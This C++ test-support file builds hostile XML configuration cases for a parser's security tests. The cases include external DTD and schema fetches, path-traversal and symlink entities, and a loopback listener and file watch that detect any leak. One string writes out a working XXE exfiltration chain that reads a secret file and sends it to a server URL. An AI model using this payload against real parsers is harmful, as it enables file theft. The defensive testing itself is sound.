// The hostile documents, the recording listener and the watched FIFOs.
#include "hostile_config.h"

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/inotify.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <cerrno>
#include <cstring>
#include <sstream>

#include <gtest/gtest.h>

namespace hostile_config
{
// The text written to the secret file outside the medium, so a test can look for it wherever it
// must not appear.
const char* const kSecret = "ferrule-secret-7f3a";

namespace
{
const char* const kHead = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n";
const char* const kSchemaNamespace = "xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"";
const char* const kInstanceNamespace = "xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\"";

// Replaces every occurrence of `from`. The search resumes after the inserted text, so a `to` that
// contains `from` is not replaced again; for example, every "@PORT@" becomes the port's digits.
std::string Replaced(std::string text, const std::string& from, const std::string& to)
{
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
    return text;
}

// A document validated against the medium's config.dtd, with `subset` as its internal subset.
std::string WithSubset(const std::string& subset, const std::string& caption = "c")
{
    return std::string(kHead) + "<!DOCTYPE config SYSTEM \"config.dtd\" [\n" + subset +
           "]>\n<config><Caption>" + caption + "</Caption></config>\n";
}

// A document that names `schema` (a local file) as its grammar.
std::string WithSchema(const std::string& schema)
{
    return std::string(kHead) + "<config " + kInstanceNamespace +
           "\n        xsi:noNamespaceSchemaLocation=\"" + schema + "\">\n  <Caption>c</Caption>\n</config>\n";
}

// A schema of the config element whose line 3 is `reference`.
std::string SchemaWith(const std::string& reference)
{
    return std::string(kHead) + "<xs:schema " + kSchemaNamespace + ">\n" + reference +
           "\n  <xs:element name=\"config\"/>\n</xs:schema>\n";
}

std::string WithDocumentType(const std::string& systemId)
{
    return std::string(kHead) + "<!DOCTYPE config SYSTEM \"" + systemId +
           "\">\n<config><Caption>c</Caption></config>\n";
}

// Each case gives a description, the medium's files (name to text), symbolic links (name to
// target), a DTD for the listener to serve or an empty one, the expected "file:line" of the
// refusal, and its message. The @PORT@ and @OUTSIDE@ markers are left for HostileMedium::Expand.
std::vector<HostileCase> MakeCases()
{
    // A grammar is a DOCTYPE's DTD or a schema; the entity prefix is for entities and parameter
    // entities referenced inside a subset or DTD.
    const std::string grammar = "a grammar outside the medium is not read: ";
    const std::string entity = "an entity outside the medium is not read: ";
    // The exfiltration chain: the served DTD reads the local secret into a URL and loads it.
    const std::string exfiltration = "<!ENTITY % secret SYSTEM \"file://@OUTSIDE@/secret\">\n"
                                     "<!ENTITY % build \"<!ENTITY &#x25; send SYSTEM "
                                     "'http://127.0.0.1:@PORT@/exfil?d=%secret;'>\">\n"
                                     "%build;\n%send;\n";
    // The two symbolic-link cases expect the message to also name the link that leads out of the
    // medium.
    return {
        {"external DTD by URL",
         {{"config.xml", WithDocumentType("http://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "http://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD over https",
         {{"config.xml", WithDocumentType("https://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "https://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD over ftp",
         {{"config.xml", WithDocumentType("ftp://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "ftp://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD by a file: URL with a host",
         {{"config.xml", WithDocumentType("file://127.0.0.1:@PORT@@OUTSIDE@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "file://127.0.0.1:@PORT@@OUTSIDE@/config.dtd"},
        {"schema by URL (noNamespaceSchemaLocation)",
         {{"config.xml", WithSchema("http://127.0.0.1:@PORT@/config.xsd")}},
         {},
         "",
         "config.xml:3",
         grammar + "http://127.0.0.1:@PORT@/config.xsd"},
        {"schema by URL (schemaLocation)",
         {{"config.xml",
           std::string(kHead) + "<c:config xmlns:c=\"urn:ferrule\" " + kInstanceNamespace +
               "\n          xsi:schemaLocation=\"urn:ferrule http://127.0.0.1:@PORT@/config.xsd\">\n"
               "  <Caption>c</Caption>\n</c:config>\n"}},
         {},
         "",
         "config.xml:3",
         grammar + "http://127.0.0.1:@PORT@/config.xsd"},
        {"schema that includes one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:include schemaLocation=\"http://127.0.0.1:@PORT@/more.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/more.xsd"},
        {"schema that imports one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:import namespace=\"urn:other\" "
                                   "schemaLocation=\"http://127.0.0.1:@PORT@/other.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/other.xsd"},
        {"schema that redefines one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:redefine schemaLocation=\"http://127.0.0.1:@PORT@/base.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/base.xsd"},
        {"entity by a file: URL outside the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"file://@OUTSIDE@/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "file://@OUTSIDE@/secret"},
        {"entity by an absolute path outside the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"@OUTSIDE@/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "@OUTSIDE@/secret"},
        {"exfiltration chain: a parameter entity loads a DTD from the server",
         {{"config.xml",
           WithSubset("<!ENTITY % remote SYSTEM \"http://127.0.0.1:@PORT@/evil.dtd\">\n%remote;\n")}},
         {},
         exfiltration,
         "config.xml:4",
         entity + "http://127.0.0.1:@PORT@/evil.dtd"},
        {"exfiltration chain from a DTD on the medium",
         {{"config.xml", WithSubset("<!ENTITY % local SYSTEM \"grammars/chain.dtd\">\n%local;\n")},
          {"grammars/chain.dtd", exfiltration}},
         {},
         "",
         "grammars/chain.dtd:2",
         entity + "file://@OUTSIDE@/secret"},
        {"entity by a .. path",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"../outside/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "../outside/secret"},
        {"DTD by a .. path through a folder of the medium",
         {{"config.xml", WithDocumentType("grammars/../../outside/config.dtd")},
          {"grammars/readme.txt", "x\n"}},
         {},
         "",
         "config.xml:2",
         grammar + "grammars/../../outside/config.dtd"},
        {"DTD in a folder that is a symbolic link out of the medium",
         {{"config.xml", WithDocumentType("shared/config.dtd")}},
         {{"shared", "@OUTSIDE@"}},
         "",
         "config.xml:2",
         grammar + "shared/config.dtd (the symbolic link shared leads out of it)"},
        {"entity that is a symbolic link out of the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"notes/secret.txt\">\n", "&secret;")}},
         {{"notes/secret.txt", "../../outside/secret"}},
         "",
         "config.xml:5",
         entity + "notes/secret.txt (the symbolic link notes/secret.txt leads out of it)"},
    };
}
} // namespace

const std::vector<HostileCase>& HostileCases()
{
    // Built once, on the first call, as a function-local static; every later call returns the same
    // vector.
    static const std::vector<HostileCase> cases = MakeCases();
    return cases;
}

namespace
{
std::string ErrnoText()
{
    // Reads errno at the moment of the call, so it must come before anything else can change
    // errno.
    return std::strerror(errno);
}

// The name of the file that holds the body served for `path`.
std::string ServedName(const std::string& path)
{
    // Each byte of the path becomes two lowercase hex digits, high half first, so any request
    // path, slashes included, becomes one flat file name. For example, "a" (0x61) gives
    // "served-61".
    std::string name = "served-";
    for (unsigned char c : path)
    {
        static const char* const kHex = "0123456789abcdef";
        name += kHex[c >> 4];
        name += kHex[c & 15];
    }
    return name;
}

void AppendLine(const std::string& log, const std::string& line)
{
    // Opened and closed for each line, with O_APPEND, so every line lands at the end and is in the
    // file before the listener replies to Connections. Failures are dropped.
    const int fd = ::open(log.c_str(), O_WRONLY | O_APPEND | O_CREAT | O_CLOEXEC, 0644);
    if (fd < 0)
        return;
    const std::string text = line + "\n";
    (void)!::write(fd, text.data(), text.size());
    ::close(fd);
}

// The listener's process: accepts, logs and answers until the test closes `request`.
[[noreturn]] void RunListener(int listenFd, int request, int reply, const std::string& folder)
{
    // number is the order of acceptance and links the CONNECT and REQUEST log lines. received
    // gathers bytes until the first CRLF, and answered keeps each connection to a single reply.
    struct Client
    {
        int fd;
        int number;
        std::string received;
        bool answered;
    };
    std::vector<Client> clients;
    int accepted = 0;
    const std::string log = folder + "/log";
    const auto acceptAll = [&]
    {
        // The listening socket is nonblocking, so accept4 fails once the backlog is empty, and
        // that ends the loop instead of blocking.
        for (int fd; (fd = ::accept4(listenFd, nullptr, nullptr, SOCK_CLOEXEC)) >= 0;)
        {
            AppendLine(log, "CONNECT " + std::to_string(accepted));
            clients.push_back({fd, accepted++, "", false});
        }
    };
    for (;;)
    {
        // Slot 0 is the request pipe, slot 1 the listening socket, and slots 2 onward the clients
        // in the order of `clients`. The timeout of -1 waits indefinitely.
        std::vector<pollfd> watched = {{request, POLLIN, 0}, {listenFd, POLLIN, 0}};
        for (const Client& client : clients)
            watched.push_back({client.fd, POLLIN, 0});
        if (::poll(watched.data(), watched.size(), -1) < 0)
        {
            if (errno == EINTR)
                continue;
            ::_exit(1);
        }
        // New clients are appended at the end, so clients[i] still matches watched[i + 2] for
        // every slot polled this round.
        if (watched[1].revents & POLLIN)
            acceptAll();
        for (std::size_t i = 0; i < watched.size() - 2; ++i)
        {
            Client& client = clients[i];
            // POLLHUP and POLLERR count too, so a peer that hung up is read, gets zero bytes and
            // is closed.
            if ((watched[i + 2].revents & (POLLIN | POLLHUP | POLLERR)) == 0)
                continue;
            char buffer[4096];
            const ssize_t got = ::read(client.fd, buffer, sizeof buffer);
            if (got <= 0)
            {
                ::close(client.fd);
                // A fd of -1 marks the client for removal in the compaction below.
                client.fd = -1;
                continue;
            }
            client.received.append(buffer, static_cast<std::size_t>(got));
            const std::size_t end = client.received.find("\r\n");
            // Only the first request line matters. Later bytes on an answered connection only
            // accumulate.
            if (end == std::string::npos || client.answered)
                continue;
            client.answered = true;
            const std::string requestLine = client.received.substr(0, end);
            AppendLine(log, "REQUEST " + std::to_string(client.number) + " " + requestLine);
            // The path lies between the first two spaces: "GET /evil.dtd HTTP/1.0" gives
            // "/evil.dtd". A malformed line is logged but never answered.
            const std::size_t pathStart = requestLine.find(' ');
            const std::size_t pathEnd = requestLine.find(' ', pathStart + 1);
            if (pathStart == std::string::npos || pathEnd == std::string::npos)
                continue;
            const auto body = test_support::ReadFile(
                folder + "/" + ServedName(requestLine.substr(pathStart + 1, pathEnd - pathStart - 1)));
            if (!body)
                continue; // the hanging server: the connection stays open, unanswered
            // HTTP/1.0 with a Content-Length, followed by closing the socket, ends the response.
            const std::string response =
                "HTTP/1.0 200 OK\r\nContent-Type: application/xml-dtd\r\nContent-Length: " +
                std::to_string(body->size()) + "\r\n\r\n" + *body;
            (void)!::write(client.fd, response.data(), response.size());
            ::close(client.fd);
            client.fd = -1;
        }
        // Closed clients are dropped, so the next poll watches only open ones.
        std::vector<Client> open;
        for (const Client& client : clients)
            if (client.fd >= 0)
                open.push_back(client);
        clients.swap(open);
        // Any event on the request pipe, a hang-up included, is read. A byte is a sync request,
        // and end of file means the parent closed its end.
        if (watched[0].revents != 0)
        {
            char byte;
            if (::read(request, &byte, 1) != 1)
                ::_exit(0); // the test is done with the listener
            // Every connection that completed is waiting in the backlog: log them before answering.
            acceptAll();
            (void)!::write(reply, &byte, 1);
        }
    }
}
} // namespace

RecordingListener::RecordingListener()
{
    // A nonblocking loopback socket is bound to port 0 so the kernel picks a free port, which
    // getsockname then reads back. The request pipe carries bytes to the child and the reply pipe
    // carries them back. On any failure the constructor reports it and returns without forking.
    const int listenFd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    address.sin_port = 0;
    socklen_t length = sizeof address;
    int request[2] = {-1, -1}, reply[2] = {-1, -1};
    if (listenFd < 0 || ::bind(listenFd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
        ::listen(listenFd, 64) != 0 ||
        ::getsockname(listenFd, reinterpret_cast<sockaddr*>(&address), &length) != 0 ||
        ::pipe2(request, O_CLOEXEC) != 0 || ::pipe2(reply, O_CLOEXEC) != 0)
    {
        ADD_FAILURE() << "cannot listen on 127.0.0.1: " << ErrnoText();
        return;
    }
    m_port = ntohs(address.sin_port);
    m_pid = ::fork();
    if (m_pid == 0)
    {
        ::close(request[1]);
        ::close(reply[0]);
        // The child closed its copy of the request pipe's write end, so once the parent closes
        // m_request the child's read sees end of file. RunListener never returns.
        RunListener(listenFd, request[0], reply[1], m_folder.Path());
    }
    ::close(listenFd);
    ::close(request[0]);
    ::close(reply[1]);
    // These are set even when fork failed, so the destructor still closes them.
    m_request = request[1];
    m_reply = reply[0];
    if (m_pid < 0)
        ADD_FAILURE() << "cannot start the listener: " << ErrnoText();
}

RecordingListener::~RecordingListener()
{
    // Closing m_request first makes the listener read end of file and exit; only then can waitpid
    // return. In the other order, waitpid would wait forever.
    if (m_request >= 0)
        ::close(m_request);
    if (m_reply >= 0)
        ::close(m_reply);
    if (m_pid > 0)
    {
        int status = 0;
        ::waitpid(m_pid, &status, 0);
    }
}

void RecordingListener::Serve(const std::string& path, const std::string& body)
{
    // The body is a file in the shared folder that the listener reads at request time, so Serve
    // works after the fork. `path` must match the request's path exactly.
    test_support::WriteFile(m_folder / ServedName(path), body);
}

std::vector<std::string> RecordingListener::Connections() const
{
    const char byte = 's';
    pollfd answer = {m_reply, POLLIN, 0};
    char got = 0;
    // The one-byte round trip makes the listener accept and log every pending connection before
    // the log is read. The poll allows up to five seconds for the reply.
    if (::write(m_request, &byte, 1) != 1 || ::poll(&answer, 1, 5000) != 1 || ::read(m_reply, &got, 1) != 1)
        ADD_FAILURE() << "the listener does not answer";
    std::vector<std::string> connections;
    const std::string log = test_support::ReadFile(m_folder / "log").value_or("");
    std::istringstream lines(log);
    for (std::string line; std::getline(lines, line);)
    {
        std::istringstream fields(line);
        std::string kind;
        std::size_t number = 0;
        fields >> kind >> number;
        // CONNECT lines must come in order 0, 1, 2 and so on. A REQUEST replaces its connection's
        // empty entry, and find(' ', 8) skips "REQUEST " and the number, so "REQUEST 0 GET /x
        // HTTP/1.0" gives "GET /x HTTP/1.0". A connection that sent no request stays empty.
        if (kind == "CONNECT" && number == connections.size())
            connections.emplace_back();
        else if (kind == "REQUEST" && number < connections.size())
            connections[number] = line.substr(line.find(' ', 8) + 1);
    }
    return connections;
}

WatchedFolder::WatchedFolder(const std::string& path) : m_fd(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC))
{
    // Opens and reads of the entries in the folder are reported. Nonblocking lets Opened drain the
    // queue without waiting.
    if (m_fd < 0 || ::inotify_add_watch(m_fd, path.c_str(), IN_OPEN | IN_ACCESS) < 0)
        ADD_FAILURE() << "cannot watch " << path << ": " << ErrnoText();
}

WatchedFolder::~WatchedFolder()
{
    if (m_fd >= 0)
        ::close(m_fd);
}

// Drains every queued event and records each non-folder name once. m_opened keeps earlier results,
// so repeated calls accumulate.
std::vector<std::string> WatchedFolder::Opened()
{
    alignas(inotify_event) char buffer[4096];
    for (ssize_t got; m_fd >= 0 && (got = ::read(m_fd, buffer, sizeof buffer)) > 0;)
    {
        for (char* at = buffer; at < buffer + got;)
        {
            const auto* event = reinterpret_cast<const inotify_event*>(at);
            // A length of zero means the event is on the watched folder itself, which has no name.
            const std::string name = event->len > 0 ? event->name : "";
            if (!name.empty() && (event->mask & IN_ISDIR) == 0 &&
                std::find(m_opened.begin(), m_opened.end(), name) == m_opened.end())
                m_opened.push_back(name);
            // Records vary in length: the header plus `len` bytes of the padded name.
            at += sizeof(inotify_event) + event->len;
        }
    }
    return m_opened;
}

HostileMedium::HostileMedium(const HostileCase& hostile, RecordingListener& listener)
    : m_case(hostile), m_port(listener.Port())
{
    const std::string example = std::string(FERRULE_SOURCE_DIR) + "/examples/medium";
    test_support::WriteFile(Medium() + "/config.dtd", *test_support::ReadFile(example + "/config.dtd"));
    for (const auto& [name, text] : hostile.files)
        test_support::WriteFile(Medium() + "/" + name, Expand(text));
    for (const auto& [name, target] : hostile.links)
    {
        const std::string link = Medium() + "/" + name;
        ::mkdir(link.substr(0, link.rfind('/')).c_str(), 0755);
        EXPECT_EQ(::symlink(Expand(target).c_str(), link.c_str()), 0) << link << ": " << std::strerror(errno);
    }
    test_support::WriteFile(Outside() + "/secret", kSecret);
    test_support::WriteFile(Outside() + "/config.dtd", *test_support::ReadFile(example + "/config.dtd"));
    // The watch starts after the outside files are written, so the setup's own writes are not
    // counted as opens.
    m_outside = std::make_unique<WatchedFolder>(Outside());
    // Served only when the case has a DTD for the listener, at the path its entities ask for.
    if (!hostile.servedDtd.empty())
        listener.Serve("/evil.dtd", Expand(hostile.servedDtd));
}

std::string HostileMedium::Expand(const std::string& text) const
{
    return Replaced(Replaced(text, "@PORT@", std::to_string(m_port)), "@OUTSIDE@", Outside());
}

bool HostileMedium::IsRefusal(const std::string& line, const std::string& severity, std::string* why) const
{
    // The line must be the place, a colon, at least one column digit, then ": ", the severity and
    // the expanded message to its very end. For place "config.xml:2", "config.xml:2:17: " followed
    // by the severity and message passes, while "config.xml:2: " followed by the same text fails
    // because it has no column.
    const std::string place = m_case.place + ":";
    const std::string message = ": " + severity + Expand(m_case.message);
    std::size_t at = place.size();
    const bool placed = line.compare(0, place.size(), place) == 0;
    // The digits are scanned only when the prefix matched, so `at` is only used past a matching
    // place.
    while (placed && at < line.size() && std::isdigit(static_cast<unsigned char>(line[at])))
        ++at;
    if (!placed || at == place.size() || line.compare(at, std::string::npos, message) != 0)
    {
        *why = "expected '" + place + "COLUMN" + message + "', got '" + line + "'";
        return false;
    }
    return true;
}

std::string HostileMedium::OutsideOpened()
{
    // The full path of every file opened outside the medium, one per line; empty when nothing was
    // opened.
    std::string opened;
    for (const std::string& name : m_outside->Opened())
        opened += (opened.empty() ? "" : "\n") + Outside() + "/" + name;
    return opened;
}
} // namespace hostile_config
